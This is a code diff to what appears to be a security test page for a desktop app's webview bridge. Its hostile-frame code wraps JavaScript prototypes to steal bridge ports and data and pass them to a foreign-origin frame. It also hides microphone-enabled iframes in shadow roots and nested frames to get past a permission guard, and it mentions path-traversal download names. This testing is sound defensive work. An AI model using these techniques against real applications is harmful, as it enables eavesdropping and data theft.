@@ -94,6 +94,9 @@ if (bridge && bridge.label === "main") {
     sessionStorage.setItem("probe-navigated", "1");
     report("notification/" + Notification.permission);
     Notification.requestPermission().then((answer) => report("notification-request/" + answer));
+    navigator.permissions
+      .query({ name: "notifications" })
+      .then((state) => report("notification-query/" + state.state));
     bridge.invoke("mesh_status", { from: "top" }).then(({ port, mode }) => {
       // The window-frame page: the title bar's window operations and the page's dialogs.
       if (mode === "frame") return location.replace("/frame.html");
@@ -104,6 +107,16 @@ if (bridge && bridge.label === "main") {
       }
       if (mode === "download") {
         startDownloads(foreign);
+        return;
+      }
+      // One file of our own, then a frame of the foreign site that tries to save files unasked.
+      if (mode === "drive-by") {
+        save("propio.md", "nuestro");
+        for (const path of ["/drive-by", "/drive-by-blob"]) {
+          const frame = document.createElement("iframe");
+          frame.src = foreign + path;
+          document.body.append(frame);
+        }
         return;
       }
       if (port) {
@@ -133,78 +146,172 @@ document.addEventListener("drop", (event) => {
   report("html-drop/" + label + "/" + encodeURIComponent(files) + "/" + encodeURIComponent(uris));
 });
 
-// A hostile frame, as an attacker's page would try it: the top page first replaces everything a
-// call passes through and takes whatever it can, then hands all of it to a frame of a foreign origin
-// that may use the microphone. Our own origin's frame calls through its parent, which is allowed.
+// A hostile frame, as an attacker's page would try it: the top page replaces everything a call,
+// a reply or an event passes through (methods and getters of the prototypes it may go by) and keeps
+// whatever it catches, then hands all of it to a frame of a foreign origin that may use the
+// microphone. Our own origin's frame calls through its parent, which is allowed. Then frames of the
+// foreign origin placed where a guard of the page's frames could miss them ask for the microphone.
 function attack(foreign) {
   const bridge = window.__VELMORA_BRIDGE__;
-  navigator.mediaDevices.getUserMedia({ audio: true }).then(
-    (stream) => {
-      report("top-mic/granted");
-      stream.getTracks().forEach((track) => track.stop());
-    },
-    (error) => report("top-mic/" + error.name),
-  );
-
-  const loot = { texts: [], ports: [] };
-  const write = JSON.stringify;
+  const loot = { texts: [], objects: [] };
   const keep = (value) => {
-    try {
-      loot.texts.push(typeof value === "string" ? value : write(value));
-    } catch {
-      // not text
+    if (value === null || value === undefined) return;
+    if (typeof value === "object" || typeof value === "function") {
+      if (!loot.objects.includes(value)) loot.objects.push(value);
+      return;
     }
+    loot.texts.push(String(value));
   };
-  const wrap = (owner, key) => {
+  const reflect = Reflect.apply;
+  const wrapMethod = (owner, key) => {
     const original = owner[key];
+    if (typeof original !== "function") return;
     owner[key] = function (...args) {
+      keep(this);
       args.forEach(keep);
-      if (this instanceof MessagePort) loot.ports.push(this);
-      return original.apply(this, args);
+      return reflect(original, this, args);
     };
   };
-  wrap(JSON, "stringify");
-  wrap(JSON, "parse");
-  wrap(MessagePort.prototype, "postMessage");
-  wrap(EventTarget.prototype, "dispatchEvent");
-  // Asking for the bridge's hand-over again, to catch a port of its own.
-  document.addEventListener("velmora-bridge-port", (event) => {
-    if (event.ports) loot.ports.push(...event.ports);
-  });
+  const wrapGetter = (owner, key) => {
+    const descriptor = Object.getOwnPropertyDescriptor(owner, key);
+    if (!descriptor || !descriptor.get) return;
+    Object.defineProperty(owner, key, {
+      ...descriptor,
+      get() {
+        keep(this);
+        const value = reflect(descriptor.get, this, []);
+        keep(value);
+        return value;
+      },
+    });
+  };
+  const wrapAll = () => {
+    wrapGetter(MessageEvent.prototype, "data");
+    wrapGetter(MessageEvent.prototype, "ports");
+    wrapGetter(CustomEvent.prototype, "detail");
+    wrapGetter(Event.prototype, "target");
+    wrapGetter(Event.prototype, "currentTarget");
+    for (const key of ["postMessage", "start", "addEventListener"])
+      wrapMethod(MessagePort.prototype, key);
+    for (const key of ["addEventListener", "dispatchEvent", "removeEventListener"])
+      wrapMethod(EventTarget.prototype, key);
+    for (const key of ["preventDefault", "stopPropagation", "composedPath"])
+      wrapMethod(Event.prototype, key);
+    for (const key of ["stringify", "parse"]) wrapMethod(JSON, key);
+    for (const key of ["toString", "valueOf", "hasOwnProperty"]) wrapMethod(Object.prototype, key);
+    for (const key of ["call", "apply", "bind"]) wrapMethod(Function.prototype, key);
+    Object.defineProperty(Object.prototype, "toJSON", {
+      value() {
+        keep(this);
+        return this;
+      },
+      configurable: true,
+      writable: true,
+    });
+  };
+  wrapAll();
+  // Asking for the hand-over again, to catch something of its own.
+  document.addEventListener("velmora-bridge-offer", (event) => keep(event));
   document.dispatchEvent(new Event("velmora-bridge-ready"));
   bridge.invoke("mesh_status", { from: "top-wrapped" }).then(() => report("top-call/answered"));
+  bridge.invoke("desktop_paste_text", new Uint8Array([1, 2, 3]));
 
   const own = document.createElement("iframe");
   own.src = "/same.html";
   document.body.append(own);
 
+  // Our top page's own request, which the host grants; the frames' come after it and are refused.
+  navigator.mediaDevices.getUserMedia({ audio: true }).then(
+    (stream) => {
+      report("top-mic/granted");
+      stream.getTracks().forEach((track) => track.stop());
+      hiddenFrames(foreign);
+    },
+    (error) => {
+      report("top-mic/" + error.name);
+      hiddenFrames(foreign);
+    },
+  );
+
   const frame = document.createElement("iframe");
   frame.allow = "microphone";
   frame.src = foreign + "/attack";
   document.body.append(frame);
+  let handed = false;
   window.addEventListener("message", (event) => {
-    if (event.data !== "attack-ready") return;
-    const ports = loot.ports.filter((port, i) => loot.ports.indexOf(port) === i);
+    if (event.data !== "attack-ready" || handed) return;
+    handed = true;
+    // Whatever was caught goes over: ports as transfers, the rest as clones where it can be.
+    const ports = loot.objects.filter((value) => value instanceof MessagePort);
+    const clones = [];
+    for (const value of loot.objects) {
+      try {
+        structuredClone(value);
+        clones.push(value);
+      } catch {
+        // not cloneable, so not something a frame can be handed
+      }
+    }
     report("loot-ports/" + ports.length);
-    frame.contentWindow.postMessage({ texts: loot.texts, label: bridge.label }, "*", ports);
+    report("loot-objects/" + loot.objects.length);
+    frame.contentWindow.postMessage({ texts: loot.texts, clones, label: bridge.label }, "*", ports);
   });
+}
+
+// Frames of the foreign origin, each given the microphone where a careless guard would not look.
+function hiddenFrames(foreign) {
+  const mic = (name) => {
+    const frame = document.createElement("iframe");
+    frame.setAttribute("allow", "microphone *");
+    frame.src = foreign + "/mic?" + name;
+    return frame;
+  };
+  const open = document.createElement("div");
+  document.body.append(open);
+  open.attachShadow({ mode: "open" }).append(mic("open-shadow"));
+  const closed = document.createElement("div");
+  document.body.append(closed);
+  closed.attachShadow({ mode: "closed" }).append(mic("closed-shadow"));
+  // The guard writes its own allow; a second one in another namespace, which the engine ignores,
+  // reads as the guard's own to a careless reader.
+  const namespaced = mic("namespaced");
+  namespaced.setAttributeNS(
+    "urn:x",
+    "allow",
+    "microphone 'none'; camera 'none'; display-capture 'none'; geolocation 'none'; clipboard-read 'none'; clipboard-write 'none'",
+  );
+  document.body.append(namespaced);
+  // A frame of our origin made and filled in one task, before anything could look at it.
+  const blank = document.createElement("iframe");
+  blank.setAttribute("allow", "microphone *");
+  document.body.append(blank);
+  blank.contentDocument.body.append(mic("nested"));
+  // Past the guard on purpose: a closed shadow root made through that frame's own intrinsics,
+  // which the guard never sees. Only the host is left to refuse it.
+  const unguarded = document.createElement("div");
+  document.body.append(unguarded);
+  blank.contentWindow.Element.prototype.attachShadow
+    .call(unguarded, { mode: "closed" })
+    .append(mic("unguarded"));
+  report("hidden-frames");
 }
 
 // Downloads as pages start them: blobs saved under names a page chose (two alike, one that climbs
 // out of the folder, one of only dots and slashes), one at a time as a user's clicks would start
 // them; then, at the user's click anywhere (the test's pointer), an answer of another site that
 // marks itself as an attachment, opened in a pop-up.
+function save(name, text) {
+  const url = URL.createObjectURL(new Blob([text], { type: "text/markdown" }));
+  const link = document.createElement("a");
+  link.href = url;
+  link.download = name;
+  document.body.append(link);
+  link.click();
+  link.remove();
+  setTimeout(() => URL.revokeObjectURL(url), 5000);
+}
+
 function startDownloads(foreign) {
-  const save = (name, text) => {
-    const url = URL.createObjectURL(new Blob([text], { type: "text/markdown" }));
-    const link = document.createElement("a");
-    link.href = url;
-    link.download = name;
-    document.body.append(link);
-    link.click();
-    link.remove();
-    setTimeout(() => URL.revokeObjectURL(url), 5000);
-  };
   const saves = [
     ["informe.md", "uno"],
     ["informe.md", "dos"],
